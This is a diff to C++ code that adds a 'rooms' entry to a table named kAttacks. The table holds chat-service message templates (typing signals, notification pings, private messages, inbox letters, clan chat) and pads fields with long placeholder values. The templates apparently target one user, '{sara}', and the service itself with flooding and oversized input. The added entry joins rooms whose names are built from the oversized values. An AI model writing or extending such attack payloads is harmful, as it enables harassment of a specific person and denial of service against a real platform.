@@ -19,6 +19,7 @@ const Attack kAttacks[] = {
     {"typing", R"(ChatRoom.SendIsTyping {"RoomId":"global_chat"})"},
     {"pings", R"(ChatRoom.SendMessage {"RoomId":"notif_{sara}","Type":"{long}","Body":"{n}"})"},
     {"private talk", R"(ChatRoom.SendMessage {"RoomId":"pv_{me}_{sara}","Type":"","Body":"{n}"})"},
+    {"rooms", R"(ChatRoom.Join {"RoomId":"pv_{me}_{n}{long}"})"},
     {"letters", R"(Inbox.Send {"accountId":"{sara}","subject":"{n}","body":"{long}","flexData":{}})"},
     {"the clan's chat",
      R"({"type":"Clan","Data":{"Type":"NewMessage","Data":{"Type":"text","Message":"{n}","FlexData":{"A":"{long}"}}}})"},
